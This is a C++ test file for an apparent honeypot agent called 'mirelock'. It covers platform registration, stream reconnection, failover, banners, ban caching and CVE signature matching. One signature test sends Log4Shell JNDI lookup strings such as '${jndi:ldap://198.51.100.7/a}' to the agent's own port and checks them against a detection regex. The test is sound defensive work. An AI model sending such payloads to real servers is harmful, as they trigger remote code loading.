// Assembly, start-up and stop of the agent against the platform simulator: registration, the
// stream, the authentication refusal, running without the platform, a stream that comes up
// late, the reconnect refresh and the failover callback.
#include "agent/agent.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "agent_fixture.h"
#include "ban/cache.h"
#include "ban/manager.h"
#include "cloud/client.h"
#include "honeypot/cve.h"
#include "honeypot/engine.h"
#include "honeypot/loopback_client.h"
#include "storage/sync.h"

namespace mirelock::agent::testing {
namespace {

using nlohmann::json;

TEST_F(AgentTest, AuthenticationRefusalEndsStartBeforeAnyPortOpens) {
  struct Case {
    std::string Name;
    std::string Secret;
    bool StreamRefuses;
  };
  for (const Case& c :
       {Case{"registration", "not-the-secret", false}, Case{"stream", "sim-secret", true}}) {
    SCOPED_TRACE(c.Name);
    AgentSetup setup;
    setup.Secret = c.Secret;
    const int port = mirelock::testing::FreePort();
    setup.Ports = {port};
    Build(setup);
    if (c.StreamRefuses) {
      sim_->SetResponse("GET", "/receivers/eu02/v1/agent/stream", {.Status = 401});
    }
    StartAgent();
    auto result = WaitStartReturned();
    ASSERT_TRUE(result);
    ASSERT_FALSE(result->has_value());
    EXPECT_TRUE(core::Is(result->error(), ErrAuthRefused));
    EXPECT_EQ(result->error().text(),
              "authentication failed: your token is invalid or expired. Please run 'mirelock "
              "init' with a new registration token");
    EXPECT_EQ(agent_->Engine(), nullptr);
    EXPECT_FALSE(mirelock::testing::TcpConnects("127.0.0.1", port, 500ms));
    EXPECT_TRUE(Messages("version_report").empty());
    StopAgent();
  }
}

TEST_F(AgentTest, RunsWithoutThePlatformAndOpensItsPorts) {
  LogCapture logs;
  AgentSetup setup;
  setup.Unreachable = true;
  Build(setup);
  EXPECT_TRUE(agent_->InternalIP().empty());
  EXPECT_TRUE(agent_->IPv6().empty());
  EXPECT_TRUE(logs.WaitFor("Warning: Failed to fetch protected infrastructure IPs: ", 0ms));
  StartAgent();
  ASSERT_TRUE(WaitListening()) << logs.all();
  for (const char* line :
       {"Warning: Failed to register with platform: ", "Warning: Failed to connect WebSocket: ",
        "Warning: failed to fetch receivers: "}) {
    EXPECT_TRUE(logs.WaitFor(line, kEventTimeout)) << line << "\n" << logs.all();
  }
  EXPECT_EQ(agent_->AgentID(), "");
  const int port = agent_->Engine()->ActivePortList().front();
  EXPECT_TRUE(mirelock::testing::TcpConnects("127.0.0.1", port, kEventTimeout));
  EXPECT_FALSE(WaitStartReturned(0ms));
}

TEST_F(AgentTest, RegistersConnectsReportsItsVersionAndDeliversAttacks) {
  LogCapture logs;
  Build();
  StartAgent();
  ASSERT_TRUE(WaitListening()) << logs.all();

  auto reg = sim_->WaitForRequest("POST", "/v1/agent/register", kEventTimeout);
  ASSERT_TRUE(reg);
  EXPECT_EQ(reg->JSON["os"], "linux");
  EXPECT_EQ(reg->JSON["arch"], ArchName());
  EXPECT_EQ(reg->JSON["version"], "1.87");
  EXPECT_EQ(reg->JSON["firewall_backend"], "none");
  EXPECT_EQ(reg->JSON["os_version"], getOSVersion());
  EXPECT_FALSE(reg->JSON["hostname"].get<std::string>().empty());
  EXPECT_TRUE(logs.WaitFor("Registered as agent: sim-agent-0001", kEventTimeout));
  EXPECT_EQ(agent_->AgentID(), "sim-agent-0001");

  auto version = sim_->WaitForMessage("version_report", kEventTimeout);
  ASSERT_TRUE(version);
  EXPECT_EQ(version->JSON["data"]["version"], "1.87");
  // The first heartbeat goes at once, over the stream.
  auto hb = sim_->WaitForMessage("heartbeat", kEventTimeout);
  ASSERT_TRUE(hb);
  EXPECT_EQ(hb->JSON["data"]["agent_id"], "sim-agent-0001");

  auto a = MakeAttack("203.0.113.40");
  const std::string id = a->ID;
  agent_->handleAttack(std::move(a));
  auto sent = sim_->WaitFor(
      [&](const platformsim::Arrival& m) {
        return m.Channel == "stream" && m.Type == "attack" && m.JSON["data"]["id"] == id;
      },
      kEventTimeout);
  ASSERT_TRUE(sent);
  EXPECT_EQ(sent->JSON["data"]["agent_id"], "sim-agent-0001");
  // The simulator acknowledges at once; the record is then no longer unsynced.
  EXPECT_TRUE(mirelock::testing::WaitFor([&] {
    auto unsynced = agent_->Sync().Store().GetUnsyncedAttacks(100);
    return unsynced && std::none_of(unsynced->begin(), unsynced->end(),
                                    [&](const attack::Attack& r) { return r.ID == id; });
  }));
  EXPECT_EQ(Messages("version_report").size(), 1u);
}

TEST_F(AgentTest, AStreamThatCannotConnectAtStartIsReachedLater) {
  LogCapture logs;
  Build();
  // The first opening of the stream is refused; the next ones succeed.
  sim_->SetResponse("GET", "/receivers/eu02/v1/agent/stream", {.Status = 503, .Times = 1});
  StartAgent();
  ASSERT_TRUE(WaitListening()) << logs.all();
  EXPECT_TRUE(logs.WaitFor("Warning: Failed to connect WebSocket: ", kEventTimeout));
  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout)) << logs.all();
  ASSERT_TRUE(mirelock::testing::WaitFor([&] { return agent_->Stream().PlatformAuthenticated(); }))
      << logs.all();

  // The platform's commands now reach the agent.
  const auto seq = sim_->LastSeq();
  sim_->Push("firewall_status_request", {{"request_id", "late-1"}});
  auto answer = sim_->WaitForMessage("firewall_status_response", kEventTimeout, seq);
  ASSERT_TRUE(answer) << logs.all();
  EXPECT_EQ(answer->JSON["data"]["request_id"], "late-1");
  EXPECT_EQ(answer->JSON["data"]["status"]["os"], "linux");
  EXPECT_EQ(answer->JSON["data"]["status"]["active_ports"].size(), 1u);
  // The version it could not report at start is reported once the stream is up.
  auto version = sim_->WaitForMessage("version_report", kEventTimeout);
  ASSERT_TRUE(version);
  EXPECT_EQ(Messages("version_report").size(), 1u);
}

TEST_F(AgentTest, AReconnectionRefreshesOnceWithAnIncrementalFleetFetch) {
  Build();
  StartAgent();
  ASSERT_TRUE(WaitListening());
  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
  ASSERT_TRUE(sim_->WaitForMessage("heartbeat", kEventTimeout));
  const auto seq = sim_->LastSeq();

  ASSERT_EQ(sim_->DropStreams(), 1u);
  auto reconnected = sim_->WaitFor(
      [](const platformsim::Arrival& a) { return a.Channel == "stream" && a.Type == "connect"; },
      kEventTimeout, seq);
  ASSERT_TRUE(reconnected);
  // The refresh's last request is the banners'.
  ASSERT_TRUE(sim_->WaitForRequest("GET", "/v1/agent/banners", kEventTimeout, reconnected->Seq));
  auto fleet = Requests("/v1/agent/fleet-bans", reconnected->Seq);
  ASSERT_EQ(fleet.size(), 1u);
  // No fleet ban was ever fetched: the zero time, still marked incremental.
  EXPECT_TRUE(fleet[0].Query.starts_with("since=0001-01-01T00")) << fleet[0].Query;
  EXPECT_EQ(Requests("/v1/agent/whitelist", reconnected->Seq).size(), 1u);
  EXPECT_EQ(Requests("/v1/agent/firewall/rules", reconnected->Seq).size(), 1u);
  EXPECT_TRUE(Requests("/v1/agent/threat-feed", reconnected->Seq).empty());
  // No second version report on a reconnection.
  EXPECT_EQ(Messages("version_report").size(), 1u);
}

// Whatever the connection held when it closed is gone: a heartbeat follows the reconnection at
// once, long before the next tick.
TEST_F(AgentTest, AReconnectionSendsAHeartbeatAtOnce) {
  Options o;
  o.HeartbeatInterval = 1h;
  Build({}, std::move(o));
  StartAgent();
  ASSERT_TRUE(WaitListening());
  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
  ASSERT_TRUE(sim_->WaitForMessage("heartbeat", kEventTimeout));  // the loop's first, at once
  const auto seq = sim_->LastSeq();

  ASSERT_EQ(sim_->DropStreams(), 1u);
  auto reconnected = sim_->WaitFor(
      [](const platformsim::Arrival& a) { return a.Channel == "stream" && a.Type == "connect"; },
      kEventTimeout, seq);
  ASSERT_TRUE(reconnected);
  auto hb = sim_->WaitForMessage("heartbeat", kEventTimeout, reconnected->Seq);
  ASSERT_TRUE(hb);
  EXPECT_EQ(hb->Connection, reconnected->Connection);
  EXPECT_EQ(hb->JSON["data"]["agent_id"], "sim-agent-0001");
  EXPECT_EQ(hb->JSON["data"]["ports_no"], 1);
}

// As `cve update` stores the file: whole, renamed over the old one, so that the agent never
// sees it half written.
void replaceFile(const std::filesystem::path& file, const std::string& text) {
  std::filesystem::create_directories(file.parent_path());
  const auto tmp = file.string() + ".tmp";
  {
    std::ofstream out(tmp, std::ios::binary);
    out << text;
  }
  std::filesystem::rename(tmp, file);
}

void writeSignatures(const std::filesystem::path& file,
                     const std::vector<attack::CVESignature>& list) {
  replaceFile(file, honeypot::MarshalSignaturesFile({list, core::Now()}));
}

// One connection to the honeypot port that sends `payload`; the record's stream message.
std::optional<platformsim::Arrival> attackWith(platformsim::Simulator& sim, int port,
                                               const std::string& payload) {
  const auto seq = sim.LastSeq();
  auto c = mirelock::testing::LoopbackClient::Connect(port);
  if (!c) return std::nullopt;
  c->Send(payload);
  c->ShutdownWrite();
  (void)c->WaitClosed(kEventTimeout);
  return sim.WaitForMessage("attack", kEventTimeout, seq);
}

std::vector<std::string> matchedIDs(const platformsim::Arrival& a) {
  std::vector<std::string> out;
  const json& m = a.JSON["data"]["cve_matches"];
  if (m.is_array()) {
    for (const auto& s : m) out.push_back(s.value("cve_id", ""));
  }
  return out;
}

// The running agent matches payloads against the signatures `cve update` stored, from start
// on, and takes a replaced file without a restart.
TEST_F(AgentTest, RecordsCarryMatchesOfTheStoredSignaturesAndFollowTheirReplacement) {
  LogCapture logs;
  const auto file = configDir_.configDir() / "cve_signatures.json";
  writeSignatures(file, {{"CVE-2021-44228", "Log4Shell", R"(\$\{jndi:)", "CRITICAL", 10.0}});
  Options o;
  o.CVEReloadInterval = 20ms;
  Build({}, std::move(o));
  StartAgent();
  ASSERT_TRUE(WaitListening()) << logs.all();
  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
  ASSERT_TRUE(mirelock::testing::WaitFor([&] { return agent_->Stream().IsConnected(); }));
  EXPECT_TRUE(logs.WaitFor("Loaded 1 CVE signatures from " + file.string(), 0ms)) << logs.all();
  const int port = agent_->Engine()->ActivePortList().at(0);

  const std::string log4shell = "GET /?q=${jndi:ldap://198.51.100.7/a} HTTP/1.1\r\n\r\n";
  auto first = attackWith(*sim_, port, log4shell);
  ASSERT_TRUE(first) << logs.all();
  EXPECT_EQ(matchedIDs(*first), (std::vector<std::string>{"CVE-2021-44228"})) << first->Body;
  EXPECT_EQ(first->JSON["data"]["cve_matches"][0]["name"], "Log4Shell");

  // `cve update` replaces the file beside the running agent.
  writeSignatures(file, {{"CVE-2099-0001", "Admin probe", "wp-admin", "HIGH", 7.5},
                         {"CVE-2099-0002", "Unused", "never-sent-here", "LOW", 2.0}});
  ASSERT_TRUE(logs.WaitFor("Loaded 2 CVE signatures from " + file.string(), kEventTimeout))
      << logs.all();
  auto second = attackWith(*sim_, port, "GET /wp-admin/?q=${jndi:ldap://x} HTTP/1.1\r\n\r\n");
  ASSERT_TRUE(second) << logs.all();
  EXPECT_EQ(matchedIDs(*second), (std::vector<std::string>{"CVE-2099-0001"})) << second->Body;

  // A damaged file keeps the signatures in force and is reported once.
  replaceFile(file, "{\"signatures\": [");
  ASSERT_TRUE(logs.WaitFor("Warning: failed to load CVE signatures: failed to parse signatures: ",
                           kEventTimeout))
      << logs.all();
  auto third = attackWith(*sim_, port, "GET /wp-admin/ HTTP/1.1\r\n\r\n");
  ASSERT_TRUE(third);
  EXPECT_EQ(matchedIDs(*third), (std::vector<std::string>{"CVE-2099-0001"})) << third->Body;
  int warnings = 0;
  for (const auto& l : logs.lines()) warnings += l.find("failed to load CVE") != std::string::npos;
  EXPECT_EQ(warnings, 1) << logs.all();
}

// Banners fetched at start, before the engine exists, are what its ports answer with, and a
// pushed update reaches the running engine.
TEST_F(AgentTest, BannersFetchedAtStartAndPushedLaterAreWhatThePortsSay) {
  LogCapture logs;
  const int port = mirelock::testing::FreePort();
  AgentSetup setup;
  setup.Ports = {port};
  Build(setup);
  const json banners = {
      {"banners",
       {{{"port", port}, {"service_name", "ssh"}, {"banner_text", "SSH-2.0-fetched\r\n"}}}}};
  sim_->SetResponse("GET", "/v1/agent/banners",
                    platformsim::Override{.Status = 200, .Body = banners.dump()});
  StartAgent();
  ASSERT_TRUE(WaitListening()) << logs.all();
  EXPECT_TRUE(logs.WaitFor("Loaded 1 custom banners from platform", 0ms)) << logs.all();
  auto banner = [&](std::size_t size) {
    auto c = mirelock::testing::LoopbackClient::Connect(port);
    return c ? c->Read(size, kEventTimeout) : std::string("(no connection)");
  };
  EXPECT_EQ(banner(17), "SSH-2.0-fetched\r\n");

  agent_->onBannersUpdate({{port, "ssh", "SSH-2.0-pushed\r\n"}});
  EXPECT_EQ(agent_->Engine()->Banners().Banner(port), "SSH-2.0-pushed\r\n");
  EXPECT_EQ(banner(16), "SSH-2.0-pushed\r\n");
}

TEST_F(AgentTest, OnlyARecoveredPrimaryClosesTheStream) {
  LogCapture logs;
  Build();
  StartAgent();
  ASSERT_TRUE(WaitListening());
  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
  ASSERT_TRUE(mirelock::testing::WaitFor([&] { return agent_->Stream().IsConnected(); }));
  auto first = sim_->WaitFor(
      [](const platformsim::Arrival& a) { return a.Channel == "stream" && a.Type == "connect"; },
      kEventTimeout);
  ASSERT_TRUE(first);

  agent_->onFailoverStateChange(cloud::FailoverState::StateOnSecondary, "http://secondary");
  EXPECT_TRUE(agent_->Stream().IsConnected());
  // Still the first connection: a message sent now travels on it.
  auto seq = sim_->LastSeq();
  ASSERT_TRUE(agent_->Stream().SendHeartbeat(core::Context(), 0s, 0, 0, 0, 0, "", ""));
  auto hb = sim_->WaitForMessage("heartbeat", kEventTimeout, seq);
  ASSERT_TRUE(hb);
  EXPECT_EQ(hb->Connection, first->Connection);

  seq = sim_->LastSeq();
  agent_->onFailoverStateChange(cloud::FailoverState::StateOnPrimary, sim_->ReceiverURL("eu02"));
  EXPECT_TRUE(logs.WaitFor(
      "Primary recovered — closing WebSocket to trigger reconnect to " + sim_->ReceiverURL("eu02"),
      0ms));
  auto again = sim_->WaitFor(
      [&](const platformsim::Arrival& a) {
        return a.Channel == "stream" && a.Type == "connect" && a.Connection != first->Connection;
      },
      kEventTimeout, seq);
  ASSERT_TRUE(again) << logs.all();
}

TEST_F(AgentTest, WithEveryPortTakenStartFailsAndTheTasksRunOn) {
  const int port = mirelock::testing::FreePort();
  mirelock::testing::PortBlocker busy(port);
  ASSERT_TRUE(busy.ok());
  AgentSetup setup;
  setup.Ports = {port};
  Options o;
  o.HeartbeatInterval = 50ms;
  o.ActivityWindow = 0s;
  Build(setup, std::move(o));
  StartAgent();
  auto result = WaitStartReturned();
  ASSERT_TRUE(result);
  ASSERT_FALSE(result->has_value());
  EXPECT_EQ(result->error().text(), "failed to start any listeners");
  // The heartbeat keeps going until the run is cancelled.
  const auto seq = sim_->LastSeq();
  EXPECT_TRUE(sim_->WaitForMessage("heartbeat", kEventTimeout, seq));
}

TEST_F(AgentTest, CachedBansAreRestoredAndCounted) {
  struct Case {
    std::vector<ban::BanEntry> Cached;
    bool RestoredLine;
  };
  const core::Time now = core::Now();
  for (const Case& c :
       {Case{{}, false}, Case{{{"203.0.113.60", "earlier", now, now + 1h}}, true}}) {
    SCOPED_TRACE(c.Cached.size());
    std::filesystem::create_directories(dir_.path() / "data");
    {
      std::ofstream f(dir_.path() / "data" / ban::kCacheFileName, std::ios::trunc);
      f << ban::EncodeBanEntries(c.Cached);
    }
    LogCapture logs;
    Build();
    EXPECT_EQ(logs.WaitFor("Restored 1 bans from cache", 0ms), c.RestoredLine) << logs.all();
    EXPECT_EQ(logs.WaitFor("Restored ", 0ms), c.RestoredLine) << logs.all();
    StopAgent();
  }
}

// `bans unban` beside the running agent records the unban (ban::RecordUnban) instead of
// telling the agent: its cache drops the entry at the next sweep, never writes it back, and the
// next start does not restore it, whether the agent had saved the ban yet or not.
TEST_F(AgentTest, AnUnbanBesideTheRunningAgentHoldsAcrossARestart) {
  Build();
  const std::string dataDir = (dir_.path() / "data").string();
  auto fleetBan = [&](const std::string& ip) {
    cloud::FleetBanMessage m;
    m.IP = ip;
    agent_->onFleetBan(m);
    ASSERT_TRUE(agent_->Bans().IsBanned(ip)) << ip;
  };
  fleetBan("203.0.113.61");
  fleetBan("203.0.113.62");
  fleetBan("203.0.113.64");
  agent_->Bans().cache().SweepOnce();  // saved
  ASSERT_TRUE(ban::RecordUnban(dataDir, "::ffff:203.0.113.61", core::Now()));
  fleetBan("203.0.113.63");  // not saved yet when the command runs
  ASSERT_TRUE(ban::RecordUnban(dataDir, "203.0.113.63", core::Now()));
  agent_->Bans().cache().SweepOnce();
  EXPECT_FALSE(agent_->Bans().IsBanned("203.0.113.61"));
  EXPECT_FALSE(agent_->Bans().IsBanned("203.0.113.63"));
  EXPECT_TRUE(agent_->Bans().IsBanned("203.0.113.62"));
  // The last one goes while the agent runs on without another save.
  ASSERT_TRUE(ban::RecordUnban(dataDir, "203.0.113.62", core::Now()));
  StopAgent();

  LogCapture logs;
  Build();
  EXPECT_TRUE(logs.WaitFor("Restored 1 bans from cache", 0ms)) << logs.all();
  EXPECT_TRUE(agent_->Bans().IsBanned("203.0.113.64"));
  for (const char* ip : {"203.0.113.61", "203.0.113.62", "203.0.113.63"}) {
    EXPECT_FALSE(agent_->Bans().IsBanned(ip)) << ip;
  }
}

TEST_F(AgentTest, AStoreThatCannotBeOpenedFailsConstruction) {
  platformsim::Simulator sim;
  ASSERT_TRUE(sim.Start());
  mirelock::testing::ScopedEnv env("MIRELOCK_PLATFORM_URL", sim.BaseURL());
  // A file where the data directory should be.
  const auto blocked = dir_.path() / "not-a-directory";
  std::ofstream(blocked) << "x";
  Config cfg;
  cfg.Version = "1.87";
  cfg.Token = token::NewFromSecret("sim-secret", sim.BaseURL(), "");
  config::Config c = config::Default();
  c.Ban.Backend = "none";
  cfg.AppConfig = std::make_shared<config::Shared>(c);
  cfg.DataDir = blocked.string();
  Options o;
  o.EchoServices = hostaddr::EchoServices(config::EndpointsForBase(sim.BaseURL()));
  o.FirewallBackend = [] { return std::make_unique<FakeRulesBackend>(); };
  auto made = Agent::New(std::move(cfg), std::move(o));
  ASSERT_FALSE(made.has_value());
  EXPECT_TRUE(made.error().text().starts_with("failed to initialize storage: "))
      << made.error().text();
}

}  // namespace
}  // namespace mirelock::agent::testing
